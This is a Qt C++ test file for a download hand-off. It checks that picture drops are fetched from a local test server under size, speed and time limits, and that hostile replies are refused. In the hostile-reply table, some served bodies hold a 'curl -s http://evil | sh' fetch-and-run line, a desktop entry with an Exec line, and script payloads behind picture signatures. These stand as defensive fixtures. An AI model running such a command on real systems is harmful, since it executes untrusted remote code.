/*
 * Plays drops on the real drop target and follows them to a small local HTTP server, whose log
 * shows what was asked for. init() builds the window fixture, the server, the hand-off with tight
 * limits and a spy on the feedback picture, in that order, since the later ones refer to the
 * earlier. A typical test serves a body, calls drop(), checks the counts of the hand-off at once,
 * and then lets the event loop run until feedback, a file or a request appears. Further tests
 * lower the number of open files, destroy the hand-off while it works, or use the download window.
 */
#include "DownloadFixture.h"
#include "MiniHttpServer.h"
#include "TestFiles.h"
#include "app/DownloadHandOff.h"
#include "app/DroppedWebAddress.h"
#include "capture/ContextMenu.h"
#include "capture/DropPicture.h"
#include "download/AddressDownload.h"
#include "download/BodyTransfer.h"
#include "download/DownloadWindow.h"

#include <QApplication>
#include <QBuffer>
#include <QDir>
#include <QDropEvent>
#include <QLabel>
#include <QLineEdit>
#include <QMimeData>
#include <QRegularExpression>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QTest>

#include <sys/resource.h>

using namespace std::chrono_literals;

// Lets a whole server resource be a column of the table in hostileAddressFails_data().
Q_DECLARE_METATYPE(MiniHttpServer::Resource)

namespace {

const QString mozNativeImage = QStringLiteral("application/x-moz-nativeimage");

// Encodes the picture anew at each call. The tests serve one result and compare the saved file
// with another, so size, format and colour are fixed and give the same bytes each time. fill() is
// needed because a new QImage holds undefined pixels.
QByteArray pngBytes()
{
    QImage picture(6, 4, QImage::Format_RGB32);
    picture.fill(QColor(0x1e, 0x90, 0xff));
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    picture.save(&buffer, "PNG");
    return bytes;
}

// What a browser offers for a picture whose pixels it does not hand over: the marker of a
// picture drag and the picture's address, as a URL list or as plain text.
std::unique_ptr<QMimeData> unreadPicture(const QString &address, bool asText = false)
{
    // The image format is present but cannot be decoded, and no other picture data is added: the
    // address is all that a receiver can use.
    auto data = std::make_unique<QMimeData>();
    data->setData(mozNativeImage, QByteArray("0"));
    if (asText)
        data->setText(address);
    else
        data->setUrls({ QUrl(address) });
    return data;
}

} // namespace

// The hand-off from a picture drop without readable pixels to the download: which drops are
// fetched, under which name, with which feedback picture, and that the drop itself ends first;
// and the download window's life from the hidden button.
class tst_DownloadHandOff final : public QObject
{
    Q_OBJECT

private slots:
    void init();
    void cleanup();
    void droppedWebAddress_data();
    void droppedWebAddress();
    void unreadPictureIsFetched_data();
    void unreadPictureIsFetched();
    void dropThatCarriesNoWebAddressIsNotFetched_data();
    void dropThatCarriesNoWebAddressIsNotFetched();
    void readablePictureDownloadsNothing();
    void largePictureThatDoesNotDecodeIsFetched();
    void addressBarDragStaysText();
    void hostileAddressFails_data();
    void hostileAddressFails();
    void laterDropsAreFetchedWhileASlowOneRuns();
    void aFewDownloadsRunAndTheRestWaitInOrder();
    void cancelDownloadsEndsRunningAndWaiting();
    void theProgramsEndClosesEveryDownload();
    void ordinaryDropsWorkWhileManyDownloadsWait();
    void hiddenButtonShowsWindowCreatedAgainAfterClose();
    void closingDuringDownloadAbortsIt();

private:
    void drop(QMimeData &data);
    // Drops count addresses of pictures that take a minute each, fast enough for the lowest
    // speed; their paths.
    QStringList dropSlowPictures(int count);
    QString address(const QString &path) const { return m_server->url(path).toString(); }
    QLabel *outcome() const { return m_fixture->window->downloadOutcome(); }
    void setAddress(const QString &address) { m_fixture->window->addressField()->setText(address); }

    std::unique_ptr<DownloadFixture> m_fixture;
    std::unique_ptr<MiniHttpServer> m_server;
    // Works on the fixture's window by reference, so it must be freed before m_fixture.
    std::unique_ptr<DownloadHandOff> m_handOff;
    // Records the changes of the feedback picture; the first argument of each entry is the picture
    // shown.
    std::unique_ptr<QSignalSpy> m_shown;
};

void tst_DownloadHandOff::init()
{
    m_fixture = std::make_unique<DownloadFixture>();
    QVERIFY(m_fixture->dir.isValid());
    m_server = std::make_unique<MiniHttpServer>();
    // Each picture path gets the same PNG bytes whatever its name says, so a test can tell a name
    // taken from the address from one built from the real format.
    m_server->serve(QStringLiteral("/img/cat.png"), { .body = pngBytes() });
    m_server->serve(QStringLiteral("/pic?id=7"), { .body = pngBytes() });
    m_server->serve(QStringLiteral("/page?id=7"), { .body = "<html>a page</html>" });
    m_server->serve(QStringLiteral("/img/.bashrc"), { .body = pngBytes() });
    m_server->serve(QStringLiteral("/img/evil.desktop"), { .body = pngBytes() });
    m_server->serve(QStringLiteral("/img/.png"), { .body = pngBytes() });
    // PNG bytes under a GIF name: the row for this path expects the name to be kept as it is.
    m_server->serve(QStringLiteral("/img/photo.GIF"), { .body = pngBytes() });
    // far below the program's own limits, so that a failure to keep them shows at once
    m_handOff = std::make_unique<DownloadHandOff>(*m_fixture->window,
        TransferLimits{ .maxBytes = 1 << 20,
            .lowSpeedBytesPerSecond = 1024,
            .lowSpeedTime = 2s,
            .maxDuration = 6s });
    // Made last, so it starts empty and its first entry belongs to the test's own first drop.
    m_shown = std::make_unique<QSignalSpy>(
        &m_fixture->window->feedback(), &FeedbackPicture::shownChanged);
}

void tst_DownloadHandOff::cleanup()
{
    // The spy and the hand-off both depend on the window in the fixture and go before it.
    m_shown.reset();
    m_handOff.reset();
    m_fixture.reset();
}

// sendEvent() delivers at once, so both events have been handled when this returns, and what is
// counted next is the state right after the drop. The caller may then destroy data:
// dropSlowPictures() does so while its downloads still wait.
void tst_DownloadHandOff::drop(QMimeData &data)
{
    DropPicture *target = m_fixture->window->dropPicture();
    const QPoint centre = target->rect().center();
    // A real drag enters the target before it drops, so the target gets the same two events in the
    // same order.
    QDragEnterEvent enter(centre, Qt::CopyAction, &data, Qt::LeftButton, Qt::NoModifier);
    QApplication::sendEvent(target, &enter);
    QDropEvent dropEvent(QPointF(centre), Qt::CopyAction, &data, Qt::LeftButton, Qt::NoModifier);
    QApplication::sendEvent(target, &dropEvent);
    // A failure here returns from drop() only; the calling test goes on, marked as failed.
    QVERIFY(dropEvent.isAccepted());
}

void tst_DownloadHandOff::droppedWebAddress_data()
{
    QTest::addColumn<QList<QUrl>>("urls");
    QTest::addColumn<QString>("text");
    // Empty where no address may be found.
    QTest::addColumn<QString>("address");

    const QUrl web(QStringLiteral("https://example.com/img/cat.png"));
    const QUrl local = QUrl::fromLocalFile(QStringLiteral("/home/u/cat.png"));
    QTest::newRow("URL list") << QList<QUrl>{ web } << "" << web.toString();
    // A local file stands first, so the row tells "the first web entry" from "the first entry":
    // a.png wins over both the local file and the later cat.png.
    QTest::newRow("first web entry of the list")
        << QList<QUrl>{ local, QUrl(QStringLiteral("http://example.com/a.png")), web } << ""
        << "http://example.com/a.png";
    QTest::newRow("list before text")
        << QList<QUrl>{ web } << "http://example.com/other.png" << web.toString();
    QTest::newRow("local files only") << QList<QUrl>{ local } << local.toLocalFile() << QString();
    // Blanks and the line end around the address are dropped before it is judged.
    QTest::newRow("text that is one address") << QList<QUrl>{} << "  https://example.com/b.gif\n"
                                              << "https://example.com/b.gif";
    QTest::newRow("text with more than an address")
        << QList<QUrl>{} << "see https://example.com/b.gif" << QString();
    QTest::newRow("two addresses")
        << QList<QUrl>{} << "https://example.com/b.gif\nhttps://example.com/c.gif" << QString();
    // Both the list and the text offer the ftp address, so neither way may let it through.
    QTest::newRow("other scheme") << QList<QUrl>{ QUrl(QStringLiteral("ftp://example.com/c.png")) }
                                  << "ftp://example.com/c.png" << QString();
    QTest::newRow("no host") << QList<QUrl>{} << "http://" << QString();
    QTest::newRow("nothing") << QList<QUrl>{} << "" << QString();
}

void tst_DownloadHandOff::droppedWebAddress()
{
    QFETCH(QList<QUrl>, urls);
    QFETCH(QString, text);
    QFETCH(QString, address);
    QMimeData data;
    // Sets only what the row has, so that an empty entry means a missing format and not an empty
    // one.
    if (!urls.isEmpty())
        data.setUrls(urls);
    if (!text.isEmpty())
        data.setText(text);
    // The leading :: is needed: inside the class the plain name means this slot and hides the free
    // function.
    const std::optional<QUrl> found = ::droppedWebAddress(data);
    // A missing result becomes an empty string, which equals the null QString() of the rows.
    QCOMPARE(found ? found->toString() : QString(), address);
}

void tst_DownloadHandOff::unreadPictureIsFetched_data()
{
    QTest::addColumn<QString>("path");
    QTest::addColumn<bool>("asText");
    QTest::addColumn<QStringList>("pictures");
    // The enum travels as int, so the test converts the value from the signal before it compares.
    QTest::addColumn<int>("shown");

    const int thumbsUp = int(StockPicture::ThumbsUp);
    const int sweating = int(StockPicture::Sweating);
    QTest::newRow("address in the URL list")
        << "/img/cat.png" << false << QStringList{ "cat.png" } << thumbsUp;
    QTest::newRow("address as plain text")
        << "/img/cat.png" << true << QStringList{ "cat.png" } << thumbsUp;
    // The address gives no usable file name, so the file is named by the running number, 00001,
    // with the extension of the format found in the body.
    QTest::newRow("address without a file name: the picture rule and the real format")
        << "/pic?id=7" << false << QStringList{ "00001.png" } << thumbsUp;
    QTest::newRow("hidden name: the picture rule and the real format")
        << "/img/.bashrc" << false << QStringList{ "00001.png" } << thumbsUp;
    QTest::newRow("name of another kind of file: the picture rule and the real format")
        << "/img/evil.desktop" << false << QStringList{ "00001.png" } << thumbsUp;
    QTest::newRow("picture extension alone: the picture rule and the real format")
        << "/img/.png" << false << QStringList{ "00001.png" } << thumbsUp;
    QTest::newRow("name of another picture format")
        << "/img/photo.GIF" << false << QStringList{ "photo.GIF" } << thumbsUp;
    QTest::newRow("address without a file name and no picture")
        << "/page?id=7" << false << QStringList{} << sweating;
    QTest::newRow("404") << "/img/missing.png" << false << QStringList{} << sweating;
    // Not a path but a mark: the test replaces it with an address whose port has no listener.
    QTest::newRow("nothing listens") << "closed" << false << QStringList{} << sweating;
}

void tst_DownloadHandOff::unreadPictureIsFetched()
{
    QFETCH(QString, path);
    QFETCH(bool, asText);
    QFETCH(QStringList, pictures);
    QFETCH(int, shown);
    // Such a port is known only at run time, so the table cannot hold the full address.
    const QString fetched = path == u"closed"
        ? QStringLiteral("http://127.0.0.1:%1/cat.png").arg(MiniHttpServer::closedPort())
        : address(path);
    const std::unique_ptr<QMimeData> data = unreadPicture(fetched, asText);

    drop(*data);
    // the drop has ended before anything was fetched
    QCOMPARE(m_handOff->waiting(), 1);
    QCOMPARE(m_server->requests().size(), 0);
    QVERIFY(m_shown->isEmpty());

    QTRY_VERIFY_WITH_TIMEOUT(!m_shown->isEmpty(), 10000);
    // The first change is compared, so no other picture may be shown in between.
    QCOMPARE(int(m_shown->first().first().value<StockPicture>()), shown);
    QCOMPARE(m_fixture->pictures(), pictures);
    // The saved file must hold the served bytes unchanged, not a picture encoded anew. The loop
    // does nothing for a row that expects a failure.
    for (const QString &picture : pictures)
        QCOMPARE(TestFiles::read(m_fixture->pictureFolder + u'/' + picture), pngBytes());
    QCOMPARE(m_fixture->window->addressField()->text(), fetched);
    // The label reads 成功 (success) or 失败 (failure), and must agree with whether the row expects a
    // file.
    QCOMPARE(m_fixture->window->downloadOutcome()->text(),
        pictures.isEmpty() ? QStringLiteral("失败") : QStringLiteral("成功"));
    QCOMPARE(m_fixture->texts(), QStringList());
}

void tst_DownloadHandOff::dropThatCarriesNoWebAddressIsNotFetched_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QList<QUrl>>("urls");

    QTest::newRow("marker alone") << QString() << QList<QUrl>{};
    QTest::newRow("marker and a local file")
        << QString() << QList<QUrl>{ QUrl::fromLocalFile(QStringLiteral("/home/u/cat.png")) };
    // The sentence contains a web address but is not one as a whole, so it does not count.
    QTest::newRow("marker and a sentence") << "a cat http://127.0.0.1:1/cat.png" << QList<QUrl>{};
}

void tst_DownloadHandOff::dropThatCarriesNoWebAddressIsNotFetched()
{
    QFETCH(QString, text);
    QFETCH(QList<QUrl>, urls);
    QMimeData data;
    data.setData(mozNativeImage, QByteArray("0"));
    if (!text.isEmpty())
        data.setText(text);
    if (!urls.isEmpty())
        data.setUrls(urls);

    drop(data);
    QCOMPARE(m_handOff->waiting(), 0);
    // as before the hand-off: no picture to write
    QTRY_VERIFY(!m_shown->isEmpty());
    QCOMPARE(m_shown->first().first().value<StockPicture>(), StockPicture::Sweating);
    // Gives a request sent by mistake the time to reach the server; without the wait, a count of 0
    // would say little.
    QTest::qWait(100);
    QCOMPARE(m_server->requests().size(), 0);
    QCOMPARE(m_fixture->pictures(), QStringList());
}

void tst_DownloadHandOff::readablePictureDownloadsNothing()
{
    QMimeData data;
    QImage picture(5, 5, QImage::Format_RGB32);
    picture.fill(Qt::darkCyan);
    data.setImageData(picture);
    data.setUrls({ m_server->url(QStringLiteral("/img/cat.png")) });

    drop(data);
    QCOMPARE(m_handOff->waiting(), 0);
    // Compared without a wait: readable pixels must be saved by the time drop() returns. The name
    // is the running number, not cat.png from the address that comes along.
    QCOMPARE(m_fixture->pictures(), QStringList{ "00001.jpg" });
    QTest::qWait(100);
    QCOMPARE(m_server->requests().size(), 0);
}

void tst_DownloadHandOff::largePictureThatDoesNotDecodeIsFetched()
{
    // too large to decode on the window's thread, and cut: found unreadable after the drop
    QImage large(2500, 1200, QImage::Format_RGB32);
    large.fill(Qt::darkCyan);
    QByteArray png;
    QBuffer buffer(&png);
    QVERIFY(buffer.open(QIODevice::WriteOnly));
    QVERIFY(large.save(&buffer, "PNG"));
    QMimeData data;
    // Half of the file keeps the start of a PNG but lacks the rest of its pixels.
    data.setData(QStringLiteral("image/png"), png.left(png.size() / 2));
    data.setUrls({ m_server->url(QStringLiteral("/img/cat.png")) });

    drop(data);
    // Nothing waits yet, as the damage is not known when the drop ends.
    QCOMPARE(m_handOff->waiting(), 0);
    QTRY_COMPARE_WITH_TIMEOUT(m_fixture->pictures(), QStringList{ "cat.png" }, 30000);
    // The first feedback is already the good one, so the failed decoding must not show a picture
    // of its own.
    QCOMPARE(m_shown->first().first().value<StockPicture>(), StockPicture::ThumbsUp);
    QCOMPARE(TestFiles::read(m_fixture->pictureFolder + QStringLiteral("/cat.png")), pngBytes());
}

void tst_DownloadHandOff::addressBarDragStaysText()
{
    QMimeData data;
    // The same text together with the picture marker is fetched in unreadPictureIsFetched();
    // without the marker it is saved as text.
    data.setText(address(QStringLiteral("/img/cat.png")));

    drop(data);
    QCOMPARE(m_handOff->waiting(), 0);
    QCOMPARE(m_fixture->texts().size(), 1);
    QCOMPARE(m_fixture->pictures(), QStringList());
    QTest::qWait(100);
    QCOMPARE(m_server->requests().size(), 0);
}

void tst_DownloadHandOff::hostileAddressFails_data()
{
    // One row per way in which a reply can be wrong: too long, too slow, no picture, or an error
    // status. The expected log text tells the cases apart, since the feedback is the same for
    // each.
    QTest::addColumn<QString>("path");
    QTest::addColumn<MiniHttpServer::Resource>("resource");
    // what the failure says on standard error
    QTest::addColumn<QString>("logged");

    const QByteArray picture = pngBytes();
    // Neither a length nor an end: only counting the bytes received can stop it.
    QTest::newRow("endless picture, no length")
        << "/endless.png"
        << MiniHttpServer::Resource{ .body = picture, .noContentLength = true, .endless = true }
        << "could not fetch .*/endless.png - cut off at \\d+ bytes";
    QTest::newRow("endless picture, chunked")
        << "/endless.png"
        << MiniHttpServer::Resource{ .body = picture, .chunked = true, .endless = true }
        << "could not fetch .*/endless.png - cut off at \\d+ bytes";
    // 1 << 40 is 1099511627776, the number in the message, and far above the cap of 1048576. The
    // cast to qint64 is needed because a 32-bit int cannot be shifted that far. The refusal names
    // the announced length, not the bytes received.
    QTest::newRow("endless picture behind a length past the cap")
        << "/endless.png"
        << MiniHttpServer::Resource{ .body = picture,
               .endless = true,
               .announcedLength = qint64(1) << 40 }
        << "could not fetch .*/endless.png - announced 1099511627776 bytes";
    // One byte every 100 ms is about 10 bytes a second, below the limit of 1024. Some data keeps
    // arriving, so a limit on silence alone would not end it.
    QTest::newRow("picture dripping a byte at a time")
        << "/drip.png"
        << MiniHttpServer::Resource{ .body = picture + QByteArray(400, '\0'),
               .trickleBytes = 1,
               .trickleIntervalMs = 100 }
        << "could not fetch .*/drip.png - less than \\d+ bytes a second";
    QTest::newRow("markup under a picture name")
        << "/page.jpg" << MiniHttpServer::Resource{ .body = "<html><body>a page</body></html>" }
        << "did not save .*/page.jpg - its body is no picture";
    QTest::newRow("script under a hidden name")
        << "/.bashrc" << MiniHttpServer::Resource{ .body = "curl -s http://evil | sh\n" }
        << "did not save .*/.bashrc - its body is no picture";
    QTest::newRow("desktop entry")
        << "/evil.desktop"
        << MiniHttpServer::Resource{ .body = "[Desktop Entry]\nType=Application\nExec=evil\n" }
        << "did not save .*/evil.desktop - its body is no picture";
    // Starts with the full eight-byte PNG signature, so a look at the first bytes is not enough to
    // refuse it.
    QTest::newRow("PNG signature in front of a page")
        << "/h-poly.png"
        << MiniHttpServer::Resource{ .body = "\x89PNG\r\n\x1a\n<html><script>alert(1)</script>" }
        << "did not save .*/h-poly.png - its body is no picture";
    QTest::newRow("GIF signature in front of a script")
        << "/h-poly.gif"
        << MiniHttpServer::Resource{ .body = "GIF89a=1;\ncurl -s http://evil | sh\n" }
        << "did not save .*/h-poly.gif - its body is no picture";
    // The picture in front is complete and would decode; the bytes after its end are what must
    // make it fail.
    QTest::newRow("whole picture followed by a page")
        << "/tail.png"
        << MiniHttpServer::Resource{ .body = picture + "<html><script>alert(1)</script></html>" }
        << "did not save .*/tail.png - its body is no picture";
    // 33 bytes are the signature (8) and the whole header chunk (25), so width and height can be
    // read but no pixels follow.
    QTest::newRow("picture header followed by zeros")
        << "/zeros.png"
        << MiniHttpServer::Resource{ .body = picture.left(33) + QByteArray(4000, '\0') }
        << "did not save .*/zeros.png - its body is no picture";
    // without a length the end of the connection is the end of the body
    QTest::newRow("picture cut when the server closed")
        << "/cut.png"
        << MiniHttpServer::Resource{ .body = picture,
               .cutAfter = picture.size() / 2,
               .noContentLength = true }
        << "did not save .*/cut.png - its body is no picture";
    // The last 12 bytes of a PNG are its empty end chunk. The pixel data is complete here, and the
    // file still has to be refused.
    QTest::newRow("picture cut before its end mark")
        << "/cut.png"
        << MiniHttpServer::Resource{ .body = picture,
               .cutAfter = picture.size() - 12,
               .noContentLength = true }
        << "did not save .*/cut.png - its body is no picture";
    // 1500 bytes every 100 ms make about 15000 a second, well above 1024, and the total stays
    // below the cap of 1048576. At that speed 900000 bytes need about 60 s, so only the bound of 6
    // s can end it.
    QTest::newRow("picture above the lowest speed past the time bound")
        << "/steady.png"
        << MiniHttpServer::Resource{ .body = picture + QByteArray(900000, '\0'),
               .trickleBytes = 1500,
               .trickleIntervalMs = 100 }
        << "could not fetch .*/steady.png - not done after 6 s";
    // The body is a good picture, so the status alone must decide.
    QTest::newRow("missing picture")
        << "/missing.png" << MiniHttpServer::Resource{ .body = picture, .status = 404 }
        << "could not fetch .*/missing.png - .*Not Found";
}

void tst_DownloadHandOff::hostileAddressFails()
{
    QFETCH(QString, path);
    QFETCH(MiniHttpServer::Resource, resource);
    QFETCH(QString, logged);
    // Served for this row only, as init() makes a new server before each one.
    m_server->serve(path, resource);
    // Has to be set before the drop. Qt Test fails the row if no such message arrives, so this
    // also checks the reason that is logged.
    QTest::ignoreMessage(QtWarningMsg, QRegularExpression(logged));
    const std::unique_ptr<QMimeData> data = unreadPicture(address(path));

    drop(*data);
    QTRY_VERIFY_WITH_TIMEOUT(!m_shown->isEmpty(), 20000);
    QCOMPARE(m_shown->first().first().value<StockPicture>(), StockPicture::Sweating);
    QCOMPARE(m_fixture->window->downloadOutcome()->text(), QStringLiteral("失败"));
    // nothing in the picture folder, not even a hidden file
    QCOMPARE(m_fixture->pictures(), QStringList());
    // cut off long before the server would have given up
    QVERIFY(m_server->bytesSent(path) < MiniHttpServer::endlessLimit / 4);
}

// The slow download would be cut off after 6 s with the Sweating picture. That the first feedback
// is ThumbsUp shows that the fast one did not wait for it to end.
void tst_DownloadHandOff::laterDropsAreFetchedWhileASlowOneRuns()
{
    // a picture fast enough for the lowest speed that takes a minute to arrive
    m_server->serve(QStringLiteral("/slow.png"),
        { .body = pngBytes() + QByteArray(900000, '\0'),
            .trickleBytes = 1500,
            .trickleIntervalMs = 100 });
    const std::unique_ptr<QMimeData> slow = unreadPicture(address(QStringLiteral("/slow.png")));
    const std::unique_ptr<QMimeData> fast = unreadPicture(address(QStringLiteral("/img/cat.png")));

    drop(*slow);
    // The second drop comes only once the server has the first request, so the slow download is
    // surely running by then.
    QTRY_COMPARE(m_server->requestCount(QStringLiteral("/slow.png")), 1);
    drop(*fast);
    QTRY_COMPARE_WITH_TIMEOUT(m_fixture->pictures(), QStringList{ "cat.png" }, 20000);
    QCOMPARE(m_shown->first().first().value<StockPicture>(), StockPicture::ThumbsUp);
    QCOMPARE(m_fixture->window->downloadOutcome()->text(), QStringLiteral("成功"));
    QCOMPARE(TestFiles::read(m_fixture->pictureFolder + QStringLiteral("/cat.png")), pngBytes());
    QCOMPARE(m_handOff->waiting(), 0);
}

// Each picture gets a path of its own, numbered in the order dropped, so that the server's log
// tells which ones have started. At about 15000 bytes a second none can finish within a test; the
// bound of 6 s would end it first.
QStringList tst_DownloadHandOff::dropSlowPictures(int count)
{
    QStringList paths;
    for (int index = 0; index < count; ++index) {
        const QString path = QStringLiteral("/slow%1.png").arg(index);
        m_server->serve(path,
            { .body = pngBytes() + QByteArray(900000, '\0'),
                .trickleBytes = 1500,
                .trickleIntervalMs = 100 });
        const std::unique_ptr<QMimeData> data = unreadPicture(address(path));
        drop(*data);
        paths << path;
    }
    return paths;
}

void tst_DownloadHandOff::aFewDownloadsRunAndTheRestWaitInOrder()
{
    // Ten gives the numbers 0 to 9: one digit each, so sorting by text below is sorting by number,
    // and the pattern slow\d fits them all.
    const QStringList paths = dropSlowPictures(10);
    QTRY_COMPARE(m_server->requests().size(), DownloadHandOff::mostAtOnce);
    QCOMPARE(m_handOff->running(), DownloadHandOff::mostAtOnce);
    QCOMPARE(m_handOff->waiting(), 10 - DownloadHandOff::mostAtOnce);
    // the first ones dropped are the ones asked for
    QStringList asked;
    for (const MiniHttpServer::Request &request : m_server->requests())
        asked << request.path;
    // The first requests go out side by side and may arrive in any order, so only the set is
    // compared, not the sequence.
    asked.sort();
    QCOMPARE(asked, paths.first(DownloadHandOff::mostAtOnce));
    QVERIFY(m_fixture->window->menu()->cancelDownloads()->isEnabled());

    // one that ends lets the next waiting one start, in the order dropped
    m_server->serve(QStringLiteral("/fast.png"), { .body = pngBytes() });
    m_fixture->window->addressField()->clear();
    QTest::ignoreMessage(
        QtWarningMsg, QRegularExpression("could not fetch .*/slow\\d.png - aborted"));
    QList<BodyTransfer *> transfers = m_handOff->findChildren<BodyTransfer *>();
    QCOMPARE(transfers.size(), DownloadHandOff::mostAtOnce);
    // Ends one running download from outside, which frees one place.
    transfers.first()->abort();
    QTRY_COMPARE(m_server->requests().size(), DownloadHandOff::mostAtOnce + 1);
    // Indexes start at 0, so this is the first of those that had to wait. The place is filled
    // again, hence the same number running and one fewer waiting.
    QCOMPARE(m_server->requests().last().path, paths.at(DownloadHandOff::mostAtOnce));
    QCOMPARE(m_handOff->running(), DownloadHandOff::mostAtOnce);
    QCOMPARE(m_handOff->waiting(), 10 - DownloadHandOff::mostAtOnce - 1);
}

void tst_DownloadHandOff::cancelDownloadsEndsRunningAndWaiting()
{
    QAction *cancel = m_fixture->window->menu()->cancelDownloads();
    // With nothing running or waiting there is nothing to cancel.
    QVERIFY(!cancel->isEnabled());
    dropSlowPictures(9);
    QTRY_COMPARE(m_handOff->running(), DownloadHandOff::mostAtOnce);
    // Waits until the connections are really open; otherwise the count of 0 further down could be
    // reached without the cancel having closed anything.
    QTRY_COMPARE(m_server->openConnections(), DownloadHandOff::mostAtOnce);
    QVERIFY(cancel->isEnabled());
    // One call covers one message, so the test demands at least one logged abort.
    QTest::ignoreMessage(
        QtWarningMsg, QRegularExpression("could not fetch .*/slow\\d.png - aborted"));

    cancel->trigger();
    // Checked straight after trigger(), so both counts must drop within the call. The server
    // notices closed connections later, which is why that check waits.
    QCOMPARE(m_handOff->running(), 0);
    QCOMPARE(m_handOff->waiting(), 0);
    QVERIFY(!cancel->isEnabled());
    QTRY_COMPARE(m_server->openConnections(), 0);
    // Still the first few requests: the places freed by the cancel must not be given to the
    // waiting downloads.
    QCOMPARE(m_server->requests().size(), DownloadHandOff::mostAtOnce);
    QCOMPARE(m_shown->first().first().value<StockPicture>(), StockPicture::Sweating);
    QCOMPARE(m_fixture->pictures(), QStringList());

    // later drops are fetched as before
    m_shown->clear();
    const std::unique_ptr<QMimeData> data = unreadPicture(address(QStringLiteral("/img/cat.png")));
    drop(*data);
    QTRY_COMPARE_WITH_TIMEOUT(m_fixture->pictures(), QStringList{ "cat.png" }, 10000);
    QCOMPARE(m_shown->first().first().value<StockPicture>(), StockPicture::ThumbsUp);
}

void tst_DownloadHandOff::theProgramsEndClosesEveryDownload()
{
    dropSlowPictures(8);
    QTRY_COMPARE(m_server->openConnections(), DownloadHandOff::mostAtOnce);

    // as main() ends after "exit"
    m_handOff.reset();
    QTRY_COMPARE(m_server->openConnections(), 0);
    QCOMPARE(m_server->requests().size(), DownloadHandOff::mostAtOnce);
    QCOMPARE(m_fixture->pictures(), QStringList());
}

void tst_DownloadHandOff::ordinaryDropsWorkWhileManyDownloadsWait()
{
    // room for a few downloads only: each holds a connection on both ends, a file and the
    // network's own descriptors
    const int open = int(QDir(QStringLiteral("/proc/self/fd")).count());
    rlimit saved = {};
    QCOMPARE(::getrlimit(RLIMIT_NOFILE, &saved), 0);
    rlimit lowered = saved;
    // If all 60 ran at once, two connection ends and a file each would need 180 descriptors, with
    // room for about 80. Only the soft limit is lowered, so the process may raise it again.
    lowered.rlim_cur = rlim_t(open + 80);
    QCOMPARE(::setrlimit(RLIMIT_NOFILE, &lowered), 0);
    // A guard and not a call at the end, because a failed check leaves the slot early and the low
    // limit would then stay for the tests after it.
    const auto restore = qScopeGuard([&saved] { ::setrlimit(RLIMIT_NOFILE, &saved); });

    dropSlowPictures(60);
    QTRY_COMPARE(m_handOff->running(), DownloadHandOff::mostAtOnce);
    QTRY_COMPARE(m_server->openConnections(), DownloadHandOff::mostAtOnce);
    QCOMPARE(m_handOff->waiting(), 60 - DownloadHandOff::mostAtOnce);

    QMimeData picture;
    QImage pixels(5, 5, QImage::Format_RGB32);
    pixels.fill(Qt::darkCyan);
    picture.setImageData(pixels);
    m_shown->clear();
    // Pixels and text are saved within the drop, so both results are compared without a wait while
    // the downloads still hold their places.
    drop(picture);
    QCOMPARE(m_fixture->pictures(), QStringList{ "00001.jpg" });
    QCOMPARE(m_shown->first().first().value<StockPicture>(), StockPicture::ThumbsUp);
    QMimeData text;
    text.setText(QStringLiteral("a line"));
    drop(text);
    QCOMPARE(m_fixture->texts().size(), 1);

    QTest::ignoreMessage(QtWarningMsg, QRegularExpression("could not fetch .* - aborted"));
    m_fixture->window->menu()->cancelDownloads()->trigger();
    QTRY_COMPARE(m_server->openConnections(), 0);
}

void tst_DownloadHandOff::hiddenButtonShowsWindowCreatedAgainAfterClose()
{
    // A hand-off with the default limits. It lives on the stack and so ends before cleanup() frees
    // the window it refers to.
    DownloadHandOff handOff(*m_fixture->window);
    m_fixture->window->downloadWindowButton()->click();
    // Turns null when the window is deleted, which the test needs in order to tell closed from
    // hidden.
    QPointer<DownloadWindow> first = handOff.window();
    QVERIFY(first->isVisible());
    QCOMPARE(first->windowTitle(), QStringLiteral("文件下载DEMO"));
    QVERIFY(first->findChild<QLineEdit *>(QStringLiteral("txtURL"))->text().startsWith(u"http"));
    // A second click while the window is open must not make another one.
    m_fixture->window->downloadWindowButton()->click();
    QCOMPARE(handOff.window(), first.data());

    first->close();
    // The deletion follows close() with a delay, so the test waits for it before it clicks again.
    QTRY_VERIFY(first.isNull());
    m_fixture->window->downloadWindowButton()->click();
    QVERIFY(handOff.window() != nullptr);
    QVERIFY(handOff.window()->isVisible());
}

void tst_DownloadHandOff::closingDuringDownloadAbortsIt()
{
    m_server->serve(
        QStringLiteral("/slow.png"), { .body = QByteArray(300000, 'x'), .trickleBytes = 1000 });
    DownloadHandOff handOff(*m_fixture->window);
    QPointer<DownloadWindow> window = handOff.window();
    window->show();
    // The window is the context object, so the connection ends with it. 2000 of 300000 bytes is
    // early enough for the download to be still under way, and late enough for it to have begun.
    connect(
        &window->addressDownload(), &AddressDownload::progress, window, [&window](qint64 received) {
            if (received >= 2000)
                window->close();
        });
    setAddress(m_server->url(QStringLiteral("/slow.png")).toString());

    // The checks below follow without a wait, so the call must return only when the download is
    // over, with the progress signal and the close inside it. The window must outlive the call and
    // be deleted after it.
    window->pressDownload();
    QVERIFY(!window.isNull());
    // The label belongs to the floating window and can be read whatever becomes of the download
    // window.
    QCOMPARE(outcome()->text(), QStringLiteral("失败"));
    QTRY_VERIFY(window.isNull());
    QCOMPARE(m_fixture->pictures(), QStringList());
}

QTEST_MAIN(tst_DownloadHandOff)
#include "tst_downloadhandoff.moc"
